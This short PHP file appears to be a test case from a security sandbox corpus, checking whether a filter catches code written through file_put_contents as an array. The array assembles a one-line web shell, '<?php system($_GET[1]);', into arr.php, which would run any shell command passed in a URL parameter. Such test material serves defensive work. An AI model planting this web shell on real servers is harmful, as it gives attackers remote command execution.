<?php
// Attack: data given as an array.
// expect: 32001
$W = getenv('CORPUS_WWW'); $T = getenv('CORPUS_TMP'); $O = getenv('CORPUS_OUT');
file_put_contents("$O/arr.php", ['<?php ', 'system($_GET[1]);']);
echo "ATTACK-RAN\n";
